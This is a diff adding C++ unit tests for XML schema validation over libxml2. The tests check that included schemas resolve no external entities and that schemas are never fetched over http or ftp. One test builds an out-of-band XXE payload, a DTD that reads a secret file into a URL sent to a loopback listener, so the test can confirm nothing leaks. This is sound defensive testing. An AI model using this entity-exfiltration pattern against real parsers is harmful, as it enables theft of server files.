@@ -1,5 +1,6 @@
 // test-peers: libxml2
 #include "PeerCheck.h"
+#include "ScopedEnv.h"
 #include "TempTree.h"
 #include "XmlGlobals.h"
 #include "XmlValidation.h"
@@ -11,8 +12,20 @@
 #if !defined(_WIN32)
 #include <sys/wait.h>
 #endif
+#if defined(__linux__)
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <poll.h>
+#include <sys/inotify.h>
+#include <sys/socket.h>
+#include <unistd.h>
+#endif
 
 #include <array>
+#include <atomic>
+#include <mutex>
+#include <thread>
+#include <vector>
 #include <cstdio>
 #include <cstdlib>
 #include <fstream>
@@ -343,6 +356,303 @@ TEST(XmlValidation, DocumentsNeverLoadExternalEntities)
     xmlLoadExtDtdDefaultValue = loadDtd;
     EXPECT_EQ(info.message.find(CString("TOP-SECRET")), std::string::npos) << info.message;
     EXPECT_EQ(info.code, 7);
+}
+
+// A TCP listener on the loopback interface that accepts every connection in a thread of its own
+// and keeps what each one sent, so a test can tell whether anything was fetched from it. It
+// listens until it is destroyed, and gives up by itself after a minute so that it cannot hang a
+// run. Only Linux builds have one (Available() is false elsewhere).
+class LoopbackListener
+{
+public:
+    LoopbackListener()
+    {
+#if defined(__linux__)
+        m_socket = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+        sockaddr_in address{};
+        address.sin_family = AF_INET;
+        address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        socklen_t length = sizeof address;
+        if (m_socket < 0 || ::bind(m_socket, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 ||
+            ::listen(m_socket, 8) != 0 ||
+            ::getsockname(m_socket, reinterpret_cast<sockaddr*>(&address), &length) != 0)
+        {
+            ADD_FAILURE() << "cannot listen on the loopback interface";
+            return;
+        }
+        m_port = ntohs(address.sin_port);
+        m_thread = std::thread([this] { Serve(); });
+#endif
+    }
+    ~LoopbackListener()
+    {
+        m_stop = true;
+        if (m_thread.joinable())
+            m_thread.join();
+#if defined(__linux__)
+        if (m_socket >= 0)
+            ::close(m_socket);
+#endif
+    }
+    LoopbackListener(const LoopbackListener&) = delete;
+    LoopbackListener& operator=(const LoopbackListener&) = delete;
+
+    bool Available() const
+    {
+        return m_port != 0;
+    }
+    // A port to put in URLs; where there is no listener, one that nothing should listen on.
+    int Port() const
+    {
+        return m_port != 0 ? m_port : 1;
+    }
+    std::vector<std::string> Requests() const
+    {
+        std::lock_guard<std::mutex> lock(m_lock);
+        return m_requests;
+    }
+
+private:
+#if defined(__linux__)
+    void Serve()
+    {
+        for (int rounds = 0; !m_stop && rounds < 1200; ++rounds)
+        {
+            pollfd waiting{m_socket, POLLIN, 0};
+            if (::poll(&waiting, 1, 50) <= 0)
+                continue;
+            const int client = ::accept4(m_socket, nullptr, nullptr, SOCK_CLOEXEC);
+            if (client < 0)
+                continue;
+            // Keep what arrives within a moment, then hang up: the client gets no answer. The
+            // request is on record before the client can see the end of its call.
+            std::string request;
+            pollfd reading{client, POLLIN, 0};
+            char buffer[1024];
+            while (::poll(&reading, 1, 500) > 0)
+            {
+                const ssize_t n = ::read(client, buffer, sizeof buffer);
+                if (n <= 0)
+                    break;
+                request.append(buffer, static_cast<size_t>(n));
+            }
+            {
+                std::lock_guard<std::mutex> lock(m_lock);
+                m_requests.push_back(request.empty() ? "(connection without data)" : request);
+            }
+            ::close(client);
+        }
+    }
+    int m_socket = -1;
+#endif
+    int m_port = 0;
+    std::atomic<bool> m_stop{false};
+    std::thread m_thread;
+    mutable std::mutex m_lock;
+    std::vector<std::string> m_requests;
+};
+
+// Counts the times a file is opened, from construction to the call of Opens(). Only Linux builds
+// can watch (Available() is false elsewhere).
+class OpenWatch
+{
+public:
+    explicit OpenWatch(const std::string& path)
+    {
+#if defined(__linux__)
+        m_fd = ::inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
+        if (m_fd < 0 || ::inotify_add_watch(m_fd, path.c_str(), IN_OPEN) < 0)
+            ADD_FAILURE() << "cannot watch " << path;
+#else
+        (void)path;
+#endif
+    }
+    ~OpenWatch()
+    {
+#if defined(__linux__)
+        if (m_fd >= 0)
+            ::close(m_fd);
+#endif
+    }
+    OpenWatch(const OpenWatch&) = delete;
+    OpenWatch& operator=(const OpenWatch&) = delete;
+
+    bool Available() const
+    {
+        return m_fd >= 0;
+    }
+    int Opens() const
+    {
+        int opens = 0;
+#if defined(__linux__)
+        alignas(inotify_event) char buffer[4096];
+        ssize_t n = 0;
+        while ((n = ::read(m_fd, buffer, sizeof buffer)) > 0)
+        {
+            for (ssize_t at = 0; at < n;)
+            {
+                const auto* event = reinterpret_cast<const inotify_event*>(buffer + at);
+                if (event->mask & IN_OPEN)
+                    ++opens;
+                at += static_cast<ssize_t>(sizeof(inotify_event) + event->len);
+            }
+        }
+#endif
+        return opens;
+    }
+
+private:
+    int m_fd = -1;
+};
+
+// libxml2 fetches http: URLs through the proxy named in the environment; without one a request
+// goes where the URL says, so that the listener is the one that would hear it.
+struct NoProxy
+{
+    ScopedEnv http{"http_proxy", nullptr};
+    ScopedEnv httpUpper{"HTTP_PROXY", nullptr};
+    ScopedEnv ftp{"ftp_proxy", nullptr};
+    ScopedEnv ftpUpper{"FTP_PROXY", nullptr};
+};
+
+const char kXs[] = "xmlns:xs=\"http://www.w3.org/2001/XMLSchema\"";
+
+// The file: URL of an absolute path ("/tmp/a" or "C:/a").
+std::string FileUrl(const std::string& path)
+{
+    return (path[0] == '/' ? "file://" : "file:///") + path;
+}
+
+TEST(XmlValidation, IncludedSchemasNeitherReadFilesNorReachTheNetworkThroughEntities)
+{
+    NoProxy noProxy;
+    LoopbackListener listener;
+    TempTree dir;
+    const std::string secret = dir.File("secret.txt", "TOPSECRET");
+    OpenWatch secretOpens(secret);
+    // Declarations that read the secret file into the URL of another entity and fetch that.
+    const std::string exfiltrate = dir.File(
+        "exfiltrate.dtd", "<!ENTITY % secret SYSTEM \"" + FileUrl(secret) +
+                              "\">\n<!ENTITY % wrap \"<!ENTITY &#x25; send SYSTEM 'http://127.0.0.1:" +
+                              std::to_string(listener.Port()) + "/?d=%secret;'>\">\n%wrap;\n%send;\n");
+    struct Case
+    {
+        const char* what;
+        std::string doctype; // of the included schema
+        std::string inType;  // content of its type's annotation
+    };
+    const Case cases[] = {
+        {"external parameter entity in the internal subset",
+         "<!DOCTYPE xs:schema [<!ENTITY % dtd SYSTEM \"" + exfiltrate + "\"> %dtd;]>", ""},
+        {"external general entity", "<!DOCTYPE xs:schema [<!ENTITY e SYSTEM \"" + FileUrl(secret) + "\">]>",
+         "<xs:annotation><xs:documentation>&e;</xs:documentation></xs:annotation>"},
+    };
+    const std::string doc = dir.File("doc.xml", "<a>5</a>");
+    int index = 0;
+    for (const Case& c : cases)
+    {
+        SCOPED_TRACE(c.what);
+        const std::string folder = "case" + std::to_string(index++) + "/";
+        dir.File(folder + "part.xsd", "<?xml version=\"1.0\"?>\n" + c.doctype + "\n<xs:schema " + kXs +
+                                          "><xs:simpleType name=\"t\">" + c.inType +
+                                          "<xs:restriction base=\"xs:int\"/></xs:simpleType></xs:schema>\n");
+        const std::string schema =
+            dir.File(folder + "main.xsd", std::string("<xs:schema ") + kXs +
+                                              "><xs:include schemaLocation=\"part.xsd\"/>"
+                                              "<xs:element name=\"a\" type=\"t\"/></xs:schema>");
+        ValidationErrorInfo info;
+        const bool valid = ValidateXmlFile(doc, schema, info);
+
+        EXPECT_EQ(secretOpens.Opens(), 0);
+        EXPECT_EQ(listener.Requests(), std::vector<std::string>());
+        // The schema is read without what was refused, which it does not need.
+        EXPECT_TRUE(valid) << info.code << " " << info.message;
+    }
+    if (!listener.Available() || !secretOpens.Available())
+        GTEST_SKIP() << "no inotify or loopback listener here: only the results were checked";
+}
+
+TEST(XmlValidation, SchemasFromTheNetworkAreRefused)
+{
+    NoProxy noProxy;
+    LoopbackListener listener;
+    TempTree dir;
+    const std::string server = "127.0.0.1:" + std::to_string(listener.Port());
+    struct Case
+    {
+        const char* what;
+        std::string url;
+        std::string directive; // with the url inserted
+        const char* type;      // of the element, from the schema the directive names
+    };
+    const std::string http = "http://" + server + "/part.xsd";
+    const std::string ftp = "ftp://" + server + "/part.xsd";
+    const std::string other = "http://" + server + "/other.xsd";
+    const Case cases[] = {
+        {"http include", http, "<xs:include schemaLocation=\"" + http + "\"/>", "t"},
+        {"ftp include", ftp, "<xs:include schemaLocation=\"" + ftp + "\"/>", "t"},
+        {"http import", other, "<xs:import namespace=\"urn:o\" schemaLocation=\"" + other + "\"/>", "o:t"},
+        {"http redefine", http, "<xs:redefine schemaLocation=\"" + http + "\"/>", "t"},
+    };
+    const std::string doc = dir.File("doc.xml", "<a>5</a>");
+    int index = 0;
+    for (const Case& c : cases)
+    {
+        SCOPED_TRACE(c.what);
+        const std::string schema =
+            dir.File("main" + std::to_string(index++) + ".xsd",
+                     std::string("<xs:schema ") + kXs + " xmlns:o=\"urn:o\">" + c.directive +
+                         "<xs:element name=\"a\" type=\"" + c.type + "\"/></xs:schema>");
+        ValidationErrorInfo info;
+        EXPECT_FALSE(ValidateXmlFile(doc, schema, info));
+        EXPECT_EQ(info.code, 3);
+        EXPECT_EQ(info.message, "refused to load \"" + c.url + "\": only local files are read");
+    }
+    EXPECT_EQ(listener.Requests(), std::vector<std::string>());
+    if (!listener.Available())
+        GTEST_SKIP() << "no loopback listener here: only the results were checked";
+}
+
+TEST(XmlValidation, SchemasSplitOverLocalFilesValidate)
+{
+    TempTree dir;
+    const std::string part =
+        dir.File("part.xsd", std::string("<xs:schema ") + kXs +
+                                 "><xs:simpleType name=\"t\"><xs:restriction base=\"xs:int\"/>"
+                                 "</xs:simpleType></xs:schema>");
+    dir.File("sub/part.xsd", TempTree::Read(part));
+    dir.File("other.xsd", std::string("<xs:schema ") + kXs +
+                              " targetNamespace=\"urn:o\"><xs:simpleType name=\"t\">"
+                              "<xs:restriction base=\"xs:int\"/></xs:simpleType></xs:schema>");
+    struct Case
+    {
+        const char* what;
+        std::string directive;
+        const char* type;
+    };
+    const Case cases[] = {
+        {"include beside", "<xs:include schemaLocation=\"part.xsd\"/>", "t"},
+        {"include in a subfolder", "<xs:include schemaLocation=\"sub/part.xsd\"/>", "t"},
+        {"include by file: URL", "<xs:include schemaLocation=\"" + FileUrl(part) + "\"/>", "t"},
+        {"import beside", "<xs:import namespace=\"urn:o\" schemaLocation=\"other.xsd\"/>", "o:t"},
+        {"redefine beside", "<xs:redefine schemaLocation=\"part.xsd\"/>", "t"},
+    };
+    const std::string good = dir.File("good.xml", "<a>5</a>");
+    const std::string bad = dir.File("bad.xml", "<a>five</a>");
+    int index = 0;
+    for (const Case& c : cases)
+    {
+        SCOPED_TRACE(c.what);
+        const std::string schema =
+            dir.File("main" + std::to_string(index++) + ".xsd",
+                     std::string("<xs:schema ") + kXs + " xmlns:o=\"urn:o\">" + c.directive +
+                         "<xs:element name=\"a\" type=\"" + c.type + "\"/></xs:schema>");
+        ValidationErrorInfo info;
+        EXPECT_TRUE(ValidateXmlFile(good, schema, info)) << info.code << " " << info.message;
+        EXPECT_EQ(info.code, 0);
+        EXPECT_FALSE(ValidateXmlFile(bad, schema, info));
+        EXPECT_EQ(info.code, 7);
+    }
 }
 
 } // namespace
